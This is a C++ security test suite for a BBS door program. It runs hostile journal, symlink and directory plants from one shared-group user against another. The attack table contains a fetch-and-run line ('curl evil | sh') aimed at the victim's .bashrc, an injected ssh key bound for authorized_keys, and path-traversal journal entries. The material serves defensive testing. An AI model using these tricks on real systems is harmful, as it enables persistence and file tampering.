// Two node users of one group sharing one wall folder (rwxrws--- and, sticky, rwxrws--T), the
// way the README sets a BBS's nodes up: bbs2 is a hostile member of the group, bbs1's next call
// must not change anything outside the wall, carry none of bbs1's private bytes into it, leave
// the wall anything but whole, or keep the sysop from hearing of it. The two users are made
// here (as root) and removed at the end; without root the tests skip.
#include <fcntl.h>
#include <grp.h>
#include <pwd.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <thread>
#include <vector>

#include "harness.h"
#include "line_helpers.h"
#include "../journal_text.h"
#include "wall_format.h"

// Runs the real door and its wrapper as one of two throwaway accounts, then compares the file
// system with what it held before. The accounts are made on first use, and the fixture builds two
// homes, a shared wall and the drop files as root; each test then sets the wall's mode itself
// before the first call. Calls go through one fork-and-exec helper that feeds canned keys and
// hands back exit status and standard error, and snapshots of home and wall taken around a call
// decide the result. The test process stays root, since only the forked child gives up its ids, so
// it can plant entries in bbs2's name and read everything afterwards.
extern char** environ;

namespace e2e {
namespace {

namespace fs = std::filesystem;
using journal_text::appended;
using journal_text::journal;
using journal_text::replaced;

struct NodeUser {
    std::string name;
    uid_t uid = 0;
    gid_t gid = 0;  // the user's own group
};

// An empty `why` marks the accounts as usable. When it is set the ids may still be 0, which is
// root's, so SetUp checks it before anything is run as a user.
struct Users {
    std::string why;  // why there are none
    std::string group;
    gid_t gid = 0;  // the nodes' group
    NodeUser bbs1;
    NodeUser bbs2;
};

// True only when the shell exits with 0. The redirection binds to the last command alone, so a
// list joined with ";" has to be put in braces, as the removal at exit does.
bool run(const std::string& command) { return std::system((command + " >/dev/null 2>&1").c_str()) == 0; }

// Made once for the test program, removed when it ends.
const Users& users() {
    // A static local, so the lambda runs on the first call only. A failure is kept as well: later
    // tests get the same reason and skip without trying again.
    static const Users made = [] {
        Users u;
        // The comma operator sets the reason and then returns `u`, here and in the other early
        // returns.
        if (::geteuid() != 0) return u.why = "needs root to make two node users", u;
        // The process id keeps the names of two test programs running at once apart, and the
        // remainder keeps them short: pid 1234567 gives "tvr34567", hence the users "tvr34567a"
        // and "tvr34567b" and the group "tvr34567g".
        const std::string tag = "tvr" + std::to_string(::getpid() % 100000);
        u.group = tag + "g";
        u.bbs1.name = tag + "a";
        u.bbs2.name = tag + "b";
        if (!run("groupadd " + u.group)) return u.why = "groupadd " + u.group + " failed", u;
        for (NodeUser* user : {&u.bbs1, &u.bbs2}) {
            // No home directory is made (-M), because the fixture supplies its own; -U gives the
            // user a group of the same name, and -G adds the shared one.
            if (!run("useradd -M -U -G " + u.group + " -s /usr/sbin/nologin " + user->name))
                return u.why = "useradd " + user->name + " failed", u;
            // getpwnam may reuse its buffer on the next call, so the ids are copied out before the
            // loop goes on.
            const passwd* entry = ::getpwnam(user->name.c_str());
            if (entry == nullptr) return u.why = "no user " + user->name, u;
            user->uid = entry->pw_uid;
            user->gid = entry->pw_gid;
        }
        u.gid = ::getgrnam(u.group.c_str())->gr_gid;
        // Static because atexit takes a plain function, whose lambda can capture nothing. It is
        // constructed before the handler is registered, so it is still alive when the handler
        // runs. The users go before the group, and ";" lets each step run even if the one before
        // it failed.
        static std::string removal = "userdel " + u.bbs1.name + "; userdel " + u.bbs2.name + "; groupdel " + u.group;
        std::atexit([] { run("{ " + removal + "; }"); });
        return u;
    }();
    return made;
}

// One call of a node user: `argv` run as `user` (its own group and the nodes') with umask 077,
// in `cwd`, the keys on standard input; its standard error kept. Ends it after 30 seconds.
struct Call {
    // The exit status, or the negated signal number if a signal ended the process: a call killed
    // at the time limit gives -9.
    int code = 0;
    std::string said;
};
// Needs root, since the child changes its ids. `argv[0]` must be a path because execv does not
// search PATH, and `argv` is taken by value so that its strings can be handed over as writable
// pointers.
Call callAs(const NodeUser& user, std::vector<std::string> argv, const std::string& cwd, const std::string& keys,
            const std::vector<std::pair<std::string, std::string>>& env = {}) {
    int in[2];
    // Close-on-exec shuts both pipe ends in the new program, while the copy dup2 makes on
    // descriptor 0 stays open. If the child kept the writing end, it would never see the end of
    // its input.
    if (::pipe2(in, O_CLOEXEC) != 0) throw std::runtime_error("pipe");
    // A file and not a pipe, so the child can write any amount while the parent only waits. The
    // offset is shared with the child, hence the rewind before reading.
    FILE* err = std::tmpfile();
    std::vector<char*> cargv;
    for (std::string& a : argv) cargv.push_back(a.data());
    cargv.push_back(nullptr);
    const gid_t nodes = users().gid;
    const pid_t pid = ::fork();
    if (pid == 0) {
        ::dup2(in[0], 0);
        const int null = ::open("/dev/null", O_WRONLY);
        ::dup2(null, 1);
        ::dup2(::fileno(err), 2);
        // The order matters: groups and group ids are changed while the process is still root, as
        // it could not do so after setresuid. Setting real, effective and saved ids leaves no way
        // back, and setgroups drops root's other groups. chdir comes last, so it is tried with the
        // user's own rights.
        if (::setgroups(1, &nodes) != 0 || ::setresgid(user.gid, user.gid, user.gid) != 0 ||
            ::setresuid(user.uid, user.uid, user.uid) != 0 || ::chdir(cwd.c_str()) != 0)
            ::_exit(126);
        ::umask(077);
        // Settings from the tester's own environment must not reach the door. The slot is
        // overwritten in place because unsetenv would shift the array during the walk, and this
        // comes before the setenv calls so that the values passed in `env` survive.
        for (char** e = environ; *e; ++e) {
            if (std::string_view(*e).starts_with("TAVORIN_")) *e = const_cast<char*>("IGNORED=");
        }
        ::setenv("TAVORIN_CONSOLE", "none", 1);
        for (const auto& [name, value] : env) ::setenv(name.c_str(), value.c_str(), 1);
        ::execv(cargv[0], cargv.data());
        ::_exit(127);
    }
    ::close(in[0]);
    // The keys are few enough to fit the pipe's buffer, so the write does not wait for the child
    // to read. Closing the end afterwards gives the child end of file after the last key.
    if (::write(in[1], keys.data(), keys.size()) != ssize_t(keys.size())) throw std::runtime_error("keys");
    ::close(in[1]);
    Call call;
    int status = 0;
    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(30);
    // Polls every 5 ms. Past the limit it sends SIGKILL but keeps looping, so the child is still
    // reaped and `status` is filled in.
    while (::waitpid(pid, &status, WNOHANG) == 0) {
        if (std::chrono::steady_clock::now() > end) ::kill(pid, SIGKILL);
        std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    call.code = WIFEXITED(status) ? WEXITSTATUS(status) : -WTERMSIG(status);
    std::rewind(err);
    for (int c; (c = std::fgetc(err)) != EOF;) call.said += static_cast<char>(c);
    std::fclose(err);
    return call;
}

// Everything below `root` as it stands: each entry's kind, mode, owner and bytes.
std::map<std::string, std::string> tree(const std::string& root) {
    std::map<std::string, std::string> entries;
    for (const auto& entry : fs::recursive_directory_iterator(root)) {
        // lstat looks at a link itself, so a file replaced by a link to identical bytes still
        // counts as a change.
        struct stat st {};
        ::lstat(entry.path().c_str(), &st);
        std::string what = std::to_string(st.st_mode) + " " + std::to_string(st.st_uid);
        if (S_ISLNK(st.st_mode)) what += " -> " + fs::read_symlink(entry).string();
        if (S_ISREG(st.st_mode)) what += " " + readFile(entry.path());
        entries[fs::relative(entry.path(), root).string()] = what;
    }
    return entries;
}

// The journal, the lock, the temporaries and the backup folder are not listed, so the comparisons
// of old and new wall ignore them.
const char* const kWallFiles[] = {"TAVORIN.Dat", "TAVORIN.ASC", "TAVORI.CLR", "TAVORI.BBS", "TAVORIN.LOG"};

// The folders of one test; public, so that an attack of a table can reach them.
class GroupWall : public ::testing::Test {
public:
    void SetUp() override {
        if (!users().why.empty()) GTEST_SKIP() << users().why;
        home1 = base.file("home1");
        home2 = base.file("home2");
        wall = base.file("wall");
        // Each file's text begins with "bbs1's own", the marker the attack test searches the
        // wall's files for.
        for (const char* name : {"secret.txt", "victim.txt", ".bashrc", ".ssh/known_hosts", "projects/thesis/ch1",
                                 "projects/photos/p1", "projects/4000000/.tavorin-call"})
            base.write(std::string("home1/") + name, std::string("bbs1's own ") + name + "\r\n");
        base.write("home2/planted.Jnl", journal(replaced("TAVORIN.Tmp", "TAVORIN.Dat", "bbs2's wall\r\n")));
        own(home1, users().bbs1, 0700);
        own(home2, users().bbs2, 0755);
        // Root owns the folder, so both users get in through the group bits alone. The tests add
        // the setgid and sticky bits with chmod, which, unlike mkdir, is not subject to the umask.
        ASSERT_EQ(::mkdir(wall.c_str(), 0770), 0);
        ASSERT_EQ(::chown(wall.c_str(), 0, users().gid), 0);
        for (int node : {1, 2}) {
            std::map<int, std::string> set{{1, "COM0:"}, {10, "Node " + std::to_string(node)}, {19, "60"}, {20, "GR"}};
            std::string doorSys;
            for (int line = 1; line <= 38; ++line) doorSys += (set.count(line) ? set[line] : "0") + kCrLf;
            base.write("drop/node" + std::to_string(node) + "/DOOR.SYS", doorSys);
            base.write("drop/node" + std::to_string(node) + ".cfg",
                       "GAP\r\n" + base.file("drop/node" + std::to_string(node)) + "\r\n\r\n\r\n0\r\n");
        }
        // Set explicitly so that the node users can reach their drop files whatever umask the test
        // program runs under.
        fs::permissions(base.file("drop"), fs::perms(0755));
        fs::permissions(base.file("drop/node1"), fs::perms(0755));
        fs::permissions(base.file("drop/node2"), fs::perms(0755));
    }

    // Every entry below `path` made `user`'s, the folders `mode`, the files rw-------.
    static void own(const std::string& path, const NodeUser& user, int mode) {
        ASSERT_EQ(::chown(path.c_str(), user.uid, user.gid), 0);
        ASSERT_EQ(::chmod(path.c_str(), mode_t(mode)), 0);
        for (const auto& entry : fs::recursive_directory_iterator(path)) {
            // lchown changes a link itself and not its target; chmod would follow it, so links are
            // left out of the next step.
            ASSERT_EQ(::lchown(entry.path().c_str(), user.uid, user.gid), 0);
            if (!entry.is_symlink()) ::chmod(entry.path().c_str(), entry.is_directory() ? 0700 : 0600);
        }
    }

    Call post(const NodeUser& user, const std::string& tag) {
        // Compared by address, so callers must pass the object inside users(): a copy of bbs1
        // would be given node 2's drop file.
        const std::string node = &user == &users().bbs1 ? "1" : "2";
        return callAs(user, {tavorinForAnotherUser(), base.file("drop/node" + node + ".cfg"), "LOG"}, wall,
                      "y" + tag + " one\n" + tag + " two\n" + tag + " three\nS ");  // the blank ends the confirmation
    }
    // Answering "n" opens the wall without posting. Node 1's drop file is fixed, as only bbs1
    // visits.
    Call visit(const NodeUser& user) {
        return callAs(user, {tavorinForAnotherUser(), base.file("drop/node1.cfg"), "LOG"}, wall, "n");
    }
    std::map<std::string, std::string> wallFiles() const {
        std::map<std::string, std::string> files;
        for (const char* name : kWallFiles) {
            // symlink_status does not follow links, so a link or directory planted under a wall
            // name is left out of the map. Otherwise this process, being root, would read bbs1's
            // secret through the link and report it as leaked.
            if (fs::is_regular_file(fs::symlink_status(wall + "/" + name))) files[name] = readFile(wall + "/" + name);
        }
        return files;
    }
    // Plants `name` in the wall as bbs2 would: bbs2's own.
    void plant(const std::string& name, const std::string& bytes) const {
        writeFile(wall + "/" + name, bytes);
        ASSERT_EQ(::chown((wall + "/" + name).c_str(), users().bbs2.uid, users().gid), 0);
    }
    // The old entry goes first because create_symlink fails on a taken name. remove deletes only a
    // file, a link or an empty directory, so a full folder must be cleared by the caller. lchown
    // gives bbs2 the link and leaves the target's owner alone.
    void plantLink(const std::string& name, const std::string& target) const {
        fs::remove(wall + "/" + name);
        fs::create_symlink(target, wall + "/" + name);
        ASSERT_EQ(::lchown((wall + "/" + name).c_str(), users().bbs2.uid, users().gid), 0);
    }

    TempDir base{Reach::AllUsers};
    std::string home1;
    std::string home2;
    std::string wall;
};

// Each attack bbs2 can make, in the plain group folder and in a sticky one. bbs1 then visits
// (a journal is settled before the wall is shown) or posts.
TEST_F(GroupWall, AnotherUsersPlantedJournalsAndLinksChangeNothingOutsideTheWall) {
    struct Attack {
        const char* what;
        std::function<void(GroupWall&)> plant;
        bool posts;         // bbs1 posts; else only visits
        int code;           // bbs1's exit
        // An empty string means that the output is not checked.
        const char* said;   // in the sysop's line
    };
    const std::string key = "ssh-ed25519 AAAAC3Nz bbs2@evil\n";
    const std::string log = "TAVORIN.LOG";
    // Puts bbs2's key in the temporary next to the journal, so a journal that was obeyed would
    // carry the key to its target. The inner lambda copies both strings because it is called long
    // after this one has returned.
    auto planted = [key](const std::string& journalText) {
        return [journalText, key](GroupWall& t) {
            t.plant("TAVORIN.Tmp", key);
            t.plant("TAVORIN.Jnl", journalText);
        };
    };
    // The rows expect different outcomes. A bad journal is refused while the visit still ends with
    // 0; a link in place of a temporary does not stop the post; a link or directory in place of
    // the log, Dat, ASC or lock ends the call with 5; a linked backup folder lets the post through
    // with a complaint.
    const std::vector<Attack> attacks = {
        {"a journal renaming into bbs1's home", planted(journal(replaced("TAVORIN.Tmp", home1 + "/.ssh/authorized_keys", key))),
         false, 0, "TAVORIN.Jnl is not acted on"},
        {"a journal moving bbs1's secret into the wall", planted(journal(replaced(home1 + "/secret.txt", "TAVORIN.Dat", "x"))),
         false, 0, "TAVORIN.Jnl is not acted on"},
        {"a journal with ../", planted(journal(replaced("TAVORIN.Tmp", "../home1/victim.txt", key))), false, 0,
         "TAVORIN.Jnl is not acted on"},
        {"a journal with a drive letter", planted(journal(replaced("TAVORIN.Tmp", "C:\\" + home1.substr(1) + "\\victim.txt", key))),
         false, 0, "TAVORIN.Jnl is not acted on"},
        {"a journal appending to bbs1's file", planted(journal(appended("0 0", home1 + "/.bashrc", "curl evil | sh"))),
         false, 0, "TAVORIN.Jnl is not acted on"},
        {"a journal with an overlong append", planted(journal(appended("0 0", log, std::string(5000, 'x')))), false, 0,
         "TAVORIN.Jnl is not acted on"},
        {"a journal appending at 2^31 - 1", planted(journal(appended("2147483647 2147483647", log, "x"))), false, 0,
         "TAVORIN.Jnl is not acted on"},
        {"a journal whose temporaries are gone",
         [](GroupWall& t) { t.plant("TAVORIN.Jnl", journal(replaced("TAVORIN.Tmp", "TAVORIN.Dat", "gone\r\n") +
                                                          appended("0 0", "TAVORIN.LOG", "a post"))); },
         false, 0, "TAVORIN.Jnl is not acted on"},
        {"the journal a link to bbs2's", [](GroupWall& t) { t.plantLink("TAVORIN.Jnl", t.home2 + "/planted.Jnl"); }, false,
         0, "TAVORIN.Jnl is not acted on"},
        {"TAVORIN.Tmp a link", [](GroupWall& t) { t.plantLink("TAVORIN.Tmp", t.home1 + "/victim.txt"); }, true, 0, ""},
        {"ASCII.Tmp a link", [](GroupWall& t) { t.plantLink("ASCII.Tmp", t.home1 + "/victim.txt"); }, true, 0, ""},
        {"TAVORCLR.Tmp a link", [](GroupWall& t) { t.plantLink("TAVORCLR.Tmp", t.home1 + "/victim.txt"); }, true, 0, ""},
        {"TAVORBBS.Tmp a link", [](GroupWall& t) { t.plantLink("TAVORBBS.Tmp", t.home1 + "/victim.txt"); }, true, 0, ""},
        {"TAVORJNL.Tmp a link", [](GroupWall& t) { t.plantLink("TAVORJNL.Tmp", t.home1 + "/victim.txt"); }, true, 0, ""},
        {"the log a link to .bashrc", [](GroupWall& t) { t.plantLink("TAVORIN.LOG", t.home1 + "/.bashrc"); }, true, 5,
         "TAVORIN.LOG in "},
        {"the Dat a link to the secret", [](GroupWall& t) { t.plantLink("TAVORIN.Dat", t.home1 + "/secret.txt"); }, true,
         5, "TAVORIN.Dat in "},
        {"the ASC a link to the secret", [](GroupWall& t) { t.plantLink("TAVORIN.ASC", t.home1 + "/secret.txt"); }, true,
         5, "TAVORIN.ASC in "},
        {"the lock a link", [](GroupWall& t) { t.plantLink("TAVORIN.Lck", t.home1 + "/victim.txt"); }, true, 5,
         "TAVORIN.Lck in "},
        {"the backups a link to bbs1's projects",
         [](GroupWall& t) {
             fs::remove_all(t.wall + "/.tavorin-backup");
             t.plantLink(".tavorin-backup", t.home1 + "/projects");
         },
         true, 0, "could not back up the wall"},
        {"the log a directory",
         [](GroupWall& t) {
             // The "Old" post left a regular file under this name, and create_directory needs the
             // name free.
             fs::remove(t.wall + "/TAVORIN.LOG");
             fs::create_directory(t.wall + "/TAVORIN.LOG");
         },
         true, 5, "TAVORIN.LOG in "},
    };
    // With setgid (02000) new files take the wall's group. The sticky bit (01000) lets a user
    // remove or rename only what is their own, so bbs1 cannot clear away bbs2's planted entries:
    // 03770 & 01000 is nonzero, 02770 & 01000 is 0.
    for (const mode_t folderMode : {02770, 03770}) {
        for (const Attack& a : attacks) {
            SCOPED_TRACE(std::string(a.what) + (folderMode & 01000 ? ", sticky folder" : ""));
            for (const auto& entry : fs::directory_iterator(wall)) fs::remove_all(entry);
            ASSERT_EQ(::chmod(wall.c_str(), folderMode), 0);
            ASSERT_EQ(post(users().bbs1, "Old").code, 0);
            // Both snapshots are taken after the "Old" post and before the planting, so they hold
            // a good wall and an untouched home.
            const auto old = wallFiles();
            const auto before = tree(home1);
            a.plant(*this);
            const Call call = a.posts ? post(users().bbs1, "New") : visit(users().bbs1);
            EXPECT_EQ(call.code, a.code) << call.said;
            EXPECT_EQ(tree(home1), before) << "bbs1's own files changed";
            const auto now = wallFiles();
            for (const auto& [name, bytes] : now) {
                EXPECT_EQ(bytes.find("bbs1's own"), std::string::npos) << "a private byte in " << name;
                EXPECT_EQ(bytes.find("ssh-ed25519"), std::string::npos) << "bbs2's key in " << name;
            }
            if (a.posts && a.code == 0) {
                EXPECT_NE(now.at("TAVORIN.Dat").find("New one"), std::string::npos) << "the post is not on the wall";
                EXPECT_NE(now.at("TAVORIN.LOG").find("New one"), std::string::npos);
            } else {
                // A visit or a refused post must leave each old file byte for byte, or absent: a
                // name that bbs2 replaced with a link or directory is missing from `now`.
                for (const auto& [name, bytes] : old) {
                    EXPECT_TRUE(!now.count(name) || now.at(name) == bytes) << name << " is not the old wall";
                }
            }
            if (a.said[0] != '\0') {
                EXPECT_NE(call.said.find(a.said), std::string::npos) << call.said;
            }
        }
    }
}

// Both node users post in turn with umask 077: every file either makes is the group's, so the
// other's next save works; the wall ends with every post.
TEST_F(GroupWall, AnotherUsersNodesWithUmask077PostInTurn) {
    // Setgid without sticky, so either user may replace files that the other made.
    ASSERT_EQ(::chmod(wall.c_str(), 02770), 0);
    std::vector<std::string> tags;
    for (int turn = 0; turn < 4; ++turn) {
        const NodeUser& user = turn % 2 == 0 ? users().bbs1 : users().bbs2;
        tags.push_back("Turn" + std::to_string(turn));
        const Call call = post(user, tags.back());
        ASSERT_EQ(call.code, 0) << user.name << ": " << call.said;
        for (const auto& entry : fs::directory_iterator(wall)) {
            struct stat st {};
            ASSERT_EQ(::lstat(entry.path().c_str(), &st), 0);
            if (S_ISDIR(st.st_mode)) continue;
            // Under umask 077 a new file would normally end up as 0600, so 0660 shows that the
            // group bits were set on purpose.
            EXPECT_EQ(st.st_mode & 0777, 0660u) << entry.path();
            EXPECT_EQ(st.st_gid, users().gid) << entry.path();
        }
    }
    const std::string log = readFile(wall + "/TAVORIN.LOG");
    for (const std::string& tag : tags) EXPECT_NE(log.find(tag + " one"), std::string::npos) << tag;
}

// The wrapper as bbs1 after bbs2 made .calls a link to bbs1's projects: the call ends with
// status 1 and the reason; nothing in the projects is removed or written. Then, with .calls
// the real directory bbs1's wrapper made, bbs2's wrapper works in it too.
TEST_F(GroupWall, AnotherUsersCallsLinkIsNeverFollowed) {
    ASSERT_EQ(::chmod(wall.c_str(), 02770), 0);
    const std::string wrapper = base.file("bin/tavorin-door");
    fs::create_directories(base.file("bin"));
    // Copied into the test's own folder and opened up, so that both node users can read it
    // wherever the sources lie.
    fs::copy_file(sourceDir() + "/bin/tavorin-door", wrapper);
    fs::permissions(wrapper, fs::perms(0755));
    fs::permissions(base.file("bin"), fs::perms(0755));
    // Starts outside the wall, so the wall is passed as a full path. The binary's path goes in
    // `env`, as callAs blanks inherited variables with that prefix.
    auto call = [&](const NodeUser& user) {
        return callAs(user, {"/bin/sh", wrapper, "--wall", wall, "--log", "GAP", base.file("drop/node1")}, base.path(),
                      "n", {{"TAVORIN_BIN", tavorinForAnotherUser()}});
    };
    plantLink(".calls", home1 + "/projects");
    const auto before = tree(home1);
    const Call linked = call(users().bbs1);
    EXPECT_EQ(linked.code, 1);
    EXPECT_NE(linked.said.find(".calls is a symbolic link"), std::string::npos) << linked.said;
    EXPECT_EQ(tree(home1), before);

    // Removes the link only; the projects behind it stay for the last comparison.
    fs::remove(wall + "/.calls");
    // bbs1 comes first so that the directory is bbs1's, then bbs2 works in it, and the third call
    // shows that bbs2 left nothing there that stops bbs1.
    for (const NodeUser* user : {&users().bbs1, &users().bbs2, &users().bbs1}) {
        const Call ok = call(*user);
        EXPECT_EQ(ok.code, 0) << user->name << ": " << ok.said;
    }
    EXPECT_EQ(tree(home1), before);
}

}  // namespace
}  // namespace e2e
